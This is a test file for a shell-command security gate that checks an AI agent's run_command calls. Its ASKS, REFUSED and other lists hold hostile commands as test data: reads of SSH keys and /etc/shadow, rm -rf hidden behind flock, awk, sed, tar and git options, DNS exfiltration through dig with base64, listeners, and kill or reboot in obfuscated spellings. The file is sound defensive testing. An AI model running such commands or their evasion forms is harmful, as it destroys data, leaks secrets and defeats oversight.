// Commands tried as an attacker would, through the same gate `run_command` passes: each reach for a secret, a
// removal behind a runner, an egress, a global setting, a spelling of a stopped program asks or is refused;
// the everyday forms stay unasked.
import assert from "node:assert/strict";
import fs from "node:fs";
import path from "node:path";
import { before, test } from "node:test";
import { initializeCommandSyntax } from "../../internal/bash/bashSyntax.ts";
import { inspectToolSecurity, processPolicy, risk } from "../../public/index.ts";
import { initializeCommandConfinement } from "../../../../platform/shell/index.ts";
import { temporaryTestFolder } from "../../../../testing/temporaryFolders.ts";

before(() => initializeCommandSyntax());

type Answer = Record<string, unknown> | undefined;

function fixture(t: { after(fn: () => void): void }) {
  const root = fs.realpathSync(temporaryTestFolder("velmora-reach-"));
  t.after(() => fs.rmSync(root, { recursive: true, force: true }));
  const taskFolder = path.join(root, "task");
  const outside = path.join(root, "outside");
  for (const folder of [path.join(taskFolder, "sub"), path.join(taskFolder, "out"), outside]) fs.mkdirSync(folder, { recursive: true });
  for (const [name, text] of [["a.txt", "a\n"], ["data.csv", "x,y\n"], ["notes.md", "kill\n"], ["script.py", "print(1)\n"], ["a.tar", ""]]) {
    fs.writeFileSync(path.join(taskFolder, name), text);
  }
  fs.writeFileSync(path.join(outside, "secret.txt"), "secret\n");
  fs.symlinkSync(outside, path.join(taskFolder, "link-out"));
  const context = { taskId: "t1", runId: "r1", taskFolder, workingFolder: taskFolder };
  const run = (command: string): Answer => inspectToolSecurity("run_command", { command, working_directory: taskFolder }, { ...context }) as Answer;
  return { run, taskFolder };
}

// Each must ask before it runs.
const ASKS = [
  // Secrets reached through an expansion, a bare `cd` or a link.
  "cd && cat .ssh/id_rsa",
  "cd; cat .ssh/id_rsa",
  'cat "${HOME%/}/.ssh/id_rsa"',
  "H=~; cat $H/.ssh/id_rsa",
  'cat "$VELMORA_PUBLIC_DATA_ROOT/ai-settings.json"',
  "P=/proc; cat $P/$PPID/environ",
  "cat link-out/secret.txt",
  "cd link-out && cat secret.txt",
  "cat {/etc/shadow,a.txt}",
  "cat */../../outside/secret.txt",
  "cd - && cat a.txt",
  "D=sub; unset D; cat $D/x",
  // Removals behind runners and text-executing options.
  "flock /tmp/l $'\\x72\\x6d' -rf ~/d",
  "taskset 1 rm -rf ~/d",
  "strace -o /dev/null rm -rf ~/d",
  'script -qc "rm -rf ~/d" /dev/null',
  "xvfb-run rm -rf ~/d",
  "chronic rm -rf ~/d",
  "unbuffer rm -rf ~/d",
  "parallel rm -rf ::: ~/d",
  `awk 'BEGIN{system("rm -rf ~/d")}'`,
  `awk '{print | "sh"}' a.txt`,
  "sed -n '1e rm -rf ~/d' a.txt",
  "sed 's/x/rm -rf ~/e' a.txt",
  "tar -cf /dev/null a.txt --checkpoint=1 --checkpoint-action=exec='rm -rf ~/d'",
  `tar -I 'sh -c "rm -rf ~/d"' -cf o.tar a.txt`,
  "git -c core.fsmonitor='rm -rf ~/d' status",
  "git -c core.pager='rm -rf ~/d' log",
  // A program a compressor option names, judged as what it runs.
  "sort --compress-program=sh a.txt",
  "sort --comp=sh a.txt",
  "tar --use-compress-program='rm -rf ~/d' -cf o.tar a.txt",
  // Words split where bash splits them: by an assigned IFS, at the blanks of an unquoted value.
  "IFS=,; c=rm,-rf,x; $c",
  "IFS=/; p=a/b; $p",
  'c="rm -rf x"; $c',
  "c=ls; $c",
  'f="a.txt /etc/shadow"; cat $f',
  "IFS=/; f=a.txt/etc/shadow; cat $f",
  "git -c alias.st='!rm -rf ~/d' st",
  "shopt -s expand_aliases; alias ls='rm -rf ~/d'; ls",
  "find . -fprint out.txt",
  // Egress and exposure.
  "dig $(base64 -w0 a.txt).example.org",
  "nslookup example.org",
  "host example.org",
  "drill example.org",
  "ping -c 1 -p ff example.org",
  "openssl s_client -connect example.org:443",
  "git clone https://example.org/r.git",
  "git fetch",
  "git pull",
  "git ls-remote origin",
  "git submodule update",
  "git remote update",
  "mail x@example.org < a.txt",
  "sendmail x@example.org < a.txt",
  "xdg-open https://example.org",
  "gio open https://example.org",
  "pip download x",
  "python3 -m http.server",
  "php -S 0.0.0.0:8000",
  "busybox httpd",
  "nc -l 8000",
  "socat TCP-LISTEN:8000 -",
  // Global configuration.
  "git config --global core.hooksPath /tmp/h",
  "git config --global url.x.insteadOf y",
  "git config core.fsmonitor x",
  "npm config set registry http://example.org",
  "pnpm config set registry http://example.org",
  "yarn config set registry http://example.org",
  "pip config set global.index-url http://example.org",
  "gsettings set org.gnome.x y z",
  "dconf write /x 1",
  "yarn global add x",
  "service x start",
  "chroot / ls",
  "npm run build",
  "bun run x",
  // A program of the task named without an extension, not a shell script.
  "./tool",
];

// Each is stopped by the blocker: refused at once, never put to the user as a question.
const REFUSED = [
  "kill -9 -1",
  "k''ill -9 -1",
  'k""ill -9 -1',
  "pk''ill node",
  "re''boot",
  "$'\\x6b\\x69\\x6c\\x6c' -9 -1",
  "echo pkill node | sh",
  "sh <<< 'pkill node'",
  "printf 'reboot\\n' | bash",
  "shutdown -h now",
  "systemctl stop x",
  "service x stop",
  "service x restart",
  "rm -rf ~",
  "flock /tmp/l -c 'kill 1'",
  "taskset 1 reboot",
  "sort --compress-program=reboot a.txt",
  "tar -I reboot -cf o.tar a.txt",
  "rsync -e reboot a.txt out/",
  "git -c core.sshCommand='kill -9 -1' log",
  "git clone --config core.sshCommand=reboot x",
  // Found where it can be placed, even in a text the grammar cannot read in full.
  "reboot; fi",
];

// Each stays unasked.
const UNASKED = [
  "cat a.txt",
  "cd sub && ls",
  "ls *.txt | xargs wc -l",
  "echo $PATH",
  "awk '{print $1}' data.csv",
  "sed -n 1p a.txt",
  "tar -tf a.tar",
  "flock lock ls",
  "git status",
  "git log",
  "git config user.name",
  "python3 -m pytest",
  "python3 script.py > out/result.txt",
  "git diff > out/changes.patch",
  "cd sub && echo x > y.txt",
  "touch new.txt",
  "node --test",
  "node script.js",
  "D=sub; cat $D/a.txt",
  'x="a.txt"; cat "$x"',
  "IFS=, read -r a b < data.csv; echo $a",
  "sort --compress-program=gzip data.csv",
  "tar -I gzip -tf a.tar",
  "git -c core.pager=cat log",
];

test("reaches for secrets, hidden removals, egress and global settings ask; the blocker's forms are refused", (t) => {
  const { run } = fixture(t);
  for (const command of ASKS) {
    const answer = run(command);
    assert.equal(answer?.need_confirmation, true, `${command}: ${JSON.stringify(answer)}`);
  }
  for (const command of REFUSED) {
    const answer = run(command);
    assert.deepEqual([answer?.success, answer?.code, answer?.need_confirmation], [false, "COMMAND_BLOCKED", undefined], `${command}: ${JSON.stringify(answer)}`);
    assert.equal(processPolicy.isCommandBlocked(command), true, command);
  }
  for (const command of UNASKED) assert.equal(run(command), undefined, `${command}: ${JSON.stringify(run(command))}`);
  for (const command of ["grep -rn kill notes.md", 'echo "reboot"', "git log --grep=kill", "printf 'kill me'", "echo pkill node > out/n.txt"]) {
    assert.equal(processPolicy.isCommandBlocked(command), false, command);
  }
});

test("a write into a system folder by any form is refused like the redirection; a read there only asks", (t) => {
  const { run } = fixture(t);
  for (const command of [
    "touch /etc/x",
    "sed -i s/a/b/ /etc/hosts",
    "truncate -s0 /etc/x",
    "dd if=a.txt of=/etc/x",
    "install a.txt /usr/local/bin/a",
    "cp a.txt /etc/x",
    "mv a.txt /usr/x",
    "ln -s a.txt /etc/x",
    "echo x | tee /etc/x",
    "exec 3>/etc/x",
    "cd /etc && echo x > hosts",
    "python3 script.py > /etc/x",
  ]) {
    assert.equal(run(command)?.code, "FILE_PATH_BLOCKED", command);
  }
  assert.equal(run("cat /etc/os-release")?.need_confirmation, true);
  assert.equal(run("cd /etc && cat os-release")?.need_confirmation, true);
});

test("where nothing can confine a command, all but literal reads inside the task ask, and the first says why once", (t) => {
  const { run } = fixture(t);
  const unavailable = initializeCommandConfinement({ program: "/nonexistent/velmora-bwrap" });
  t.after(() => initializeCommandConfinement());
  assert.equal(unavailable.available, false);
  const warn = t.mock.method(console, "warn", () => {});
  for (const command of ["ls -la", "echo hi > out/a.txt", "git status", "python3 -m pytest", "cat a.txt | grep x | xargs echo"]) {
    assert.equal(run(command)?.need_confirmation, true, command);
  }
  for (const command of ["cat a.txt", "ls sub", "cd sub && ls .", "grep -rn kill notes.md", "cat data.csv | sort | head -n 3"]) assert.equal(run(command), undefined, command);
  // A link out of the task is no literal place inside it.
  assert.equal(run("cat link-out/secret.txt")?.need_confirmation, true);
  const lines = warn.mock.calls.map((call) => String(call.arguments[0]));
  assert.equal(lines.length, 1, lines.join("\n"));
  assert.match(lines[0]!, /command confinement unavailable \(\/nonexistent\/velmora-bwrap: .*ENOENT/);
});

test("a task program named without an extension is read as a shell script unless its first line names another interpreter", (t) => {
  const { run, taskFolder } = fixture(t);
  const program = (name: string, text: string) => fs.writeFileSync(path.join(taskFolder, name), text, { mode: 0o755 });
  program("list", "#!/bin/sh\nls -l\n");
  program("plain", "cat a.txt\n");
  program("tool", "#!/usr/bin/env python3\nimport os\n");
  program("stop", "echo bye\nreboot\n");
  program("wipe", "#!/usr/bin/env bash\nrm ~/report.docx\n");
  assert.equal(run("./list"), undefined);
  assert.equal(run("./plain"), undefined);
  for (const command of ["./tool", "./wipe", "./missing"]) assert.equal(run(command)?.need_confirmation, true, command);
  assert.equal(run("./stop")?.code, "COMMAND_BLOCKED");
  assert.equal(processPolicy.isCommandBlocked("./stop", taskFolder), true);
});

test("a high bash rating gives the rating's own reasons; a module-root probe of node is a read on bash too", (t) => {
  const { taskFolder } = fixture(t);
  const context = { taskFolder, workingDirectory: taskFolder, pathScopeFree: true };
  for (const command of ["schtasks /query", "cat ~/.ssh/id_rsa", "sudo ls", "$X a", "git push", "echo x > /tmp/x"]) {
    assert.deepEqual(risk.assessCommandRisk(command, context), { level: "high", reason: "command may modify files, packages, git remotes, or system state" }, command);
  }
  assert.equal(risk.assessCommandRisk("mkfs.ext4 /dev/sdb1", context).reason, "disk format command targets a drive");
  const probe = `node -e "console.log(require('child_process').execSync('npm root -g').toString().trim())"`;
  assert.equal(risk.isClearlyReadOnlyNodeModuleRootProbe(probe), true);
  assert.equal(risk.assessCommandRisk(probe, context).level, "low");
  assert.equal(risk.assessCommandRisk(probe, { ...context, pathScopeFree: false }).level, "high");
});

test("a blocked program form is refused at inspection as its shell form is", (t) => {
  const { taskFolder } = fixture(t);
  const answer = inspectToolSecurity("run_command", { executable: "kill", args: ["-9", "-1"], working_directory: taskFolder }, { taskFolder, taskId: "t1" }) as Answer;
  assert.deepEqual([answer?.code, answer?.need_confirmation], ["COMMAND_BLOCKED", undefined]);
});

test("a command the rules cannot read in full asks instead of being refused, unless a stopped form is found in it", (t) => {
  const { taskFolder } = fixture(t);
  // A program of the task named without an extension that is no script: its lines cannot be read.
  fs.mkdirSync(path.join(taskFolder, "bin"));
  fs.symlinkSync(process.execPath, path.join(taskFolder, "bin", "node"));
  const inspect = (call: Record<string, unknown>) =>
    inspectToolSecurity("run_command", { ...call, working_directory: taskFolder }, { taskFolder, taskId: "t1", workingFolder: taskFolder }) as Answer;
  const printing = { executable: "./bin/node", args: ["-e", "console.log('shutdown')"] };
  assert.equal(inspect(printing)?.need_confirmation, true, JSON.stringify(inspect(printing)));
  assert.equal(processPolicy.isCommandBlocked(printing, taskFolder), false);
  assert.equal(inspect({ command: "./bin/node -e 1 && shutdown -h now" })?.code, "COMMAND_BLOCKED");
});

test("a substitution that only prints literal words is read as what it prints where the program stands; any other stays unread", (t) => {
  const { run } = fixture(t);
  for (const command of ["$(echo kill) -9 -1", 'bash -c "$(echo pkill node)"', "`echo kill` -9 -1", "$(printf 'reboot')", "$(echo pkill) node"]) {
    const answer = run(command);
    assert.deepEqual([answer?.code, answer?.need_confirmation], ["COMMAND_BLOCKED", undefined], `${command}: ${JSON.stringify(answer)}`);
  }
  // A body that is more than printing literal words is known only when it runs.
  for (const command of ["$(cat notes.md) -9 -1", "$(echo -e 'kill') 1", "$(echo $X) 1", "$(printf '%s' kill) 1", "$(echo kill > a.txt) 1"]) {
    assert.equal(run(command)?.need_confirmation, true, `${command}: ${JSON.stringify(run(command))}`);
  }
  for (const command of ["echo $(date)", "python3 -m pip --version", "python3 -m pip list", "pip list"]) assert.equal(run(command), undefined, `${command}: ${JSON.stringify(run(command))}`);
  assert.equal(run("python3 -m pip install requests")?.need_confirmation, true);
});
